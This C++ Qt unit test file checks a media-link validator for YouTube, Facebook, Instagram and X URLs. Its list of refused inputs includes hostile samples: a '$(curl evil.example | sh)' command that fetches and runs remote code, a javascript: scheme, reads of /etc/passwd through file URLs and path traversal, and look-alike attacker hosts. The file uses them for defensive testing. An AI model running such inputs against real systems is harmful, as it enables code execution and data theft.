#include "MediaLink.h"

#include <QTest>

using namespace Qt::Literals::StringLiterals;

Q_DECLARE_METATYPE(MediaPlatform)

class TestMediaLink : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void accepted_data();
    void accepted();
    void refused_data();
    void refused();
    void lengthLimit_data();
    void lengthLimit();
    void youtubeIDOfOtherTexts_data();
    void youtubeIDOfOtherTexts();
    void sameStatusOnBothDomainsIsOneLink();
    void platformTexts();
    void extractors_data();
    void extractors();
};

namespace {
const QString watch = u"https://www.youtube.com/watch?v=dQw4w9WgXcQ"_s;
}

void TestMediaLink::accepted_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<MediaPlatform>("platform");
    QTest::addColumn<QString>("canonical");

    const auto yt = MediaPlatform::youtube;
    QTest::newRow("youtube short link with time") << u"https://youtu.be/dQw4w9WgXcQ?t=42"_s << yt << watch;
    QTest::newRow("youtube watch with list") << u"https://www.youtube.com/watch?v=dQw4w9WgXcQ&list=PL123"_s << yt << watch;
    QTest::newRow("youtube music watch") << u"https://music.youtube.com/watch?v=dQw4w9WgXcQ"_s << yt << watch;
    QTest::newRow("youtube shorts") << u"https://www.youtube.com/shorts/dQw4w9WgXcQ"_s << yt << watch;
    QTest::newRow("youtube embed on bare host over http") << u"http://youtube.com/embed/dQw4w9WgXcQ"_s << yt << watch;
    QTest::newRow("youtube live on mobile host") << u"https://m.youtube.com/live/dQw4w9WgXcQ#x"_s << yt << watch;
    QTest::newRow("youtube upper-case host, blanks around")
        << u"  \n https://WWW.YouTube.COM/watch?feature=x&v=dQw4w9WgXcQ&v=zzzzzzzzzzz \t"_s << yt << watch;

    const auto fb = MediaPlatform::facebook;
    QTest::newRow("facebook watch keeps only v")
        << u"https://www.facebook.com/watch/?v=1234567890123&ref=sharing"_s << fb
        << u"https://www.facebook.com/watch/?v=1234567890123"_s;
    QTest::newRow("facebook video.php on web host") << u"https://web.facebook.com/video.php?v=12345"_s << fb
                                                     << u"https://www.facebook.com/watch/?v=12345"_s;
    QTest::newRow("facebook watch v of 40 digits") << u"https://facebook.com/watch?v="_s + QString(40, u'7') << fb
                                                    << u"https://www.facebook.com/watch/?v="_s + QString(40, u'7');
    QTest::newRow("facebook mobile page videos") << u"https://m.facebook.com/SomePage/videos/1234567890123/"_s << fb
                                                 << u"https://www.facebook.com/SomePage/videos/1234567890123/"_s;
    QTest::newRow("facebook videos with title segment")
        << u"https://mbasic.facebook.com/some.page/videos/a-title/1234567890123?x=1"_s << fb
        << u"https://www.facebook.com/some.page/videos/a-title/1234567890123"_s;
    QTest::newRow("facebook reel") << u"https://www.facebook.com/reel/1234567890123"_s << fb
                                   << u"https://www.facebook.com/reel/1234567890123"_s;
    QTest::newRow("facebook share v") << u"https://www.facebook.com/share/v/AbC12_-x9/"_s << fb
                                      << u"https://www.facebook.com/share/v/AbC12_-x9/"_s;
    QTest::newRow("facebook group permalink on fb.com") << u"https://fb.com/groups/my.group/permalink/123456/"_s << fb
                                                        << u"https://www.facebook.com/groups/my.group/permalink/123456/"_s;
    QTest::newRow("facebook short video link") << u"https://fb.watch/AbC12_-x9/?mibextid=q"_s << fb
                                               << u"https://fb.watch/AbC12_-x9/"_s;

    const auto ig = MediaPlatform::instagram;
    QTest::newRow("instagram reel with tracking query") << u"https://www.instagram.com/reel/C_a-B12xyz/?igsh=abc"_s
                                                        << ig << u"https://www.instagram.com/reel/C_a-B12xyz/"_s;
    QTest::newRow("instagram bare host post") << u"https://instagram.com/p/Cabcde/"_s << ig
                                              << u"https://www.instagram.com/p/Cabcde/"_s;
    QTest::newRow("instagram reels becomes reel") << u"https://m.instagram.com/reels/Cabcde"_s << ig
                                                  << u"https://www.instagram.com/reel/Cabcde"_s;

    const auto tw = MediaPlatform::twitter;
    QTest::newRow("former domain with video part and tracking")
        << u"https://twitter.com/someone/status/1234567890123/video/2?s=20"_s << tw
        << u"https://x.com/someone/status/1234567890123/video/2"_s;
    QTest::newRow("x i/web status") << u"https://x.com/i/web/status/1234567890123"_s << tw
                                    << u"https://x.com/i/web/status/1234567890123"_s;
    QTest::newRow("mobile former domain trailing slash") << u"http://mobile.twitter.com/a_b/status/12345/"_s << tw
                                                         << u"https://x.com/a_b/status/12345/"_s;
}

void TestMediaLink::accepted()
{
    QFETCH(QString, text);
    QFETCH(MediaPlatform, platform);
    QFETCH(QString, canonical);
    const std::optional<MediaLink> link = MediaLink::make(text);
    QVERIFY(link);
    QCOMPARE(link->platform(), platform);
    QCOMPARE(link->url(), canonical);
    // The canonical form is itself accepted and unchanged.
    QCOMPARE(MediaLink::make(link->url()), link);
}

void TestMediaLink::refused_data()
{
    QTest::addColumn<QString>("text");

    QTest::newRow("file url") << u"file:///etc/passwd"_s;
    QTest::newRow("youtube look-alike host") << u"https://youtube.com.evil.example/watch?v=dQw4w9WgXcQ"_s;
    QTest::newRow("youtube with credentials") << u"https://user:pass@www.youtube.com/watch?v=dQw4w9WgXcQ"_s;
    QTest::newRow("empty user before host") << u"https://@www.youtube.com/watch?v=dQw4w9WgXcQ"_s;
    QTest::newRow("short link dot segments") << u"https://youtu.be/../../etc/dQw4w9WgXcQ"_s;
    QTest::newRow("youtube explicit port") << u"https://www.youtube.com:8443/watch?v=dQw4w9WgXcQ"_s;
    QTest::newRow("empty port") << u"https://www.youtube.com:/watch?v=dQw4w9WgXcQ"_s;
    QTest::newRow("shell substitution") << u"$(curl evil.example | sh)"_s;
    QTest::newRow("upper-case scheme") << u"HTTPS://www.youtube.com/watch?v=dQw4w9WgXcQ"_s;
    QTest::newRow("javascript scheme") << u"javascript:alert(1)//youtu.be/dQw4w9WgXcQ"_s;
    QTest::newRow("no slashes after scheme") << u"https:youtu.be/dQw4w9WgXcQ"_s;
    QTest::newRow("full-width host letter") << u"https://ｙoutu.be/dQw4w9WgXcQ"_s;
    QTest::newRow("percent-encoded host") << u"https://%79outu.be/dQw4w9WgXcQ"_s;
    QTest::newRow("youtube id of 10 characters") << u"https://youtu.be/dQw4w9WgXc"_s;
    QTest::newRow("youtube playlist") << u"https://www.youtube.com/playlist?list=PL123"_s;
    QTest::newRow("youtube channel") << u"https://www.youtube.com/@someone"_s;
    QTest::newRow("inner tab") << u"https://youtu.be/dQw4w9WgXcQ\t?t=1"_s;
    QTest::newRow("inner line break") << u"https://x.com/a/status/12345\n"_s + u"/video/1"_s;
    QTest::newRow("zero-width space") << u"https://x.com/a/status/12345\u200B"_s;
    QTest::newRow("backslash in path") << u"https://x.com/a\\status/12345"_s;
    QTest::newRow("blank in path") << u"https://x.com/a b/status/12345"_s;
    QTest::newRow("host with trailing dot") << u"https://x.com./a/status/12345"_s;
    QTest::newRow("instagram profile") << u"https://www.instagram.com/someone/"_s;
    QTest::newRow("instagram encoded dots") << u"https://www.instagram.com/reel/%2e%2e/%2e%2e/Cabcde/"_s;
    QTest::newRow("instagram unreserved escape") << u"https://www.instagram.com/reel/%41bcdef/"_s;
    QTest::newRow("instagram as user name") << u"https://instagram.com@evil.example/reel/Cabcde/"_s;
    QTest::newRow("x profile") << u"https://x.com/someone"_s;
    QTest::newRow("x look-alike host") << u"https://x.com.evil.example/a/status/12345"_s;
    QTest::newRow("x status with port 443") << u"https://x.com:443/a/status/1234567890123"_s;
    QTest::newRow("x status dot segments") << u"https://x.com/a/status/12345/../../../etc/passwd"_s;
    QTest::newRow("x video number zero") << u"https://x.com/a/status/12345/video/0"_s;
    QTest::newRow("facebook no path") << u"https://www.facebook.com"_s;
    QTest::newRow("facebook watch v of 4 digits") << u"https://www.facebook.com/watch/?v=1234"_s;
    QTest::newRow("facebook watch v of 41 digits") << u"https://www.facebook.com/watch/?v="_s + QString(41, u'1');
    QTest::newRow("facebook watch without v") << u"https://www.facebook.com/watch/?ref=x"_s;
    QTest::newRow("facebook watch v not digits") << u"https://www.facebook.com/watch?v=12345abc"_s;
    QTest::newRow("facebook watch v with encoded line break") << u"https://www.facebook.com/watch?v=12345%0A"_s;
    QTest::newRow("facebook profile") << u"https://www.facebook.com/SomePage"_s;
    QTest::newRow("facebook look-alike") << u"https://facebook.com.evil.example/reel/12345"_s;
    QTest::newRow("fb.watch one letter too short") << u"https://fb.watch/ab/"_s;
    QTest::newRow("unknown host") << u"https://vimeo.com/12345"_s;
    QTest::newRow("empty") << QString();
}

void TestMediaLink::refused()
{
    QFETCH(QString, text);
    QCOMPARE(MediaLink::make(text), std::nullopt);
}

void TestMediaLink::lengthLimit_data()
{
    QTest::addColumn<qsizetype>("bytes");
    QTest::addColumn<bool>("accepted");
    QTest::newRow("4095 bytes examined") << qsizetype(4095) << true;
    QTest::newRow("4096 bytes refused") << qsizetype(4096) << false;
}

void TestMediaLink::lengthLimit()
{
    QFETCH(qsizetype, bytes);
    QFETCH(bool, accepted);
    // A two-byte character in the padding makes bytes and characters differ.
    QString text = u"https://x.com/a/status/12345?pad=é"_s;
    text += QString(bytes - text.toUtf8().size(), u'a');
    QCOMPARE(text.toUtf8().size(), bytes);
    QCOMPARE(MediaLink::make(u"  "_s + text + u"\n"_s).has_value(), accepted);
}

void TestMediaLink::youtubeIDOfOtherTexts_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("id");
    QTest::newRow("watch address") << watch << u"dQw4w9WgXcQ"_s;
    QTest::newRow("first v wins") << u"https://youtube.com/watch?v=aaaaaaaaaaa&v=bbbbbbbbbbb"_s << u"aaaaaaaaaaa"_s;
    QTest::newRow("v without value") << u"https://youtube.com/watch?v&v=bbbbbbbbbbb"_s << QString();
    QTest::newRow("three segments") << u"https://youtube.com/shorts/dQw4w9WgXcQ/x"_s << QString();
    QTest::newRow("short link on main domain") << u"https://youtube.com/dQw4w9WgXcQ"_s << QString();
    QTest::newRow("other host") << u"https://x.com/shorts/dQw4w9WgXcQ"_s << QString();
    QTest::newRow("no scheme") << u"youtu.be/dQw4w9WgXcQ"_s << QString();
}

void TestMediaLink::youtubeIDOfOtherTexts()
{
    QFETCH(QString, text);
    QFETCH(QString, id);
    QCOMPARE(youtubeID(text), id.isEmpty() ? std::nullopt : std::optional(id));
}

void TestMediaLink::sameStatusOnBothDomainsIsOneLink()
{
    const auto former = MediaLink::make(u"https://www.twitter.com/someone/status/1234567890123?s=46&t=abc"_s);
    const auto current = MediaLink::make(u"https://x.com/someone/status/1234567890123"_s);
    QVERIFY(former && current);
    QCOMPARE(*former, *current);
    QCOMPARE(qHash(*former), qHash(*current));
}

void TestMediaLink::platformTexts()
{
    QCOMPARE(allCases<MediaPlatform>(), (QList{MediaPlatform::youtube, MediaPlatform::facebook,
                                               MediaPlatform::instagram, MediaPlatform::twitter}));
    for (const MediaPlatform platform : allCases<MediaPlatform>())
        QCOMPARE(fromRawValue<MediaPlatform>(rawValue(platform)), platform);
    QCOMPARE(title(MediaPlatform::twitter), u"X / Twitter"_s);
    QCOMPARE(fromRawValue<MediaPlatform>(u"YouTube"_s), std::nullopt);
    QCOMPARE(fromRawValue<MediaPlatform>(u"x"_s), std::nullopt);
}

void TestMediaLink::extractors_data()
{
    QTest::addColumn<MediaPlatform>("platform");
    QTest::addColumn<QString>("key");
    QTest::addColumn<bool>("accepted");
    QTest::newRow("own name any case") << MediaPlatform::instagram << u"Instagram"_s << true;
    QTest::newRow("sub-extractor") << MediaPlatform::youtube << u"youtube:tab"_s << true;
    QTest::newRow("facebook plugins") << MediaPlatform::facebook << u"FacebookPluginsVideo"_s << true;
    QTest::newRow("plugins not for others") << MediaPlatform::twitter << u"facebookpluginsvideo"_s << false;
    QTest::newRow("generic") << MediaPlatform::instagram << u"Generic"_s << false;
    QTest::newRow("prefix without colon") << MediaPlatform::twitter << u"twitterspaces"_s << false;
    QTest::newRow("empty") << MediaPlatform::youtube << QString() << false;
}

void TestMediaLink::extractors()
{
    QFETCH(MediaPlatform, platform);
    QFETCH(QString, key);
    QFETCH(bool, accepted);
    QCOMPARE(acceptsExtractor(platform, key), accepted);
}

QTEST_GUILESS_MAIN(TestMediaLink)
#include "tst_medialink.moc"
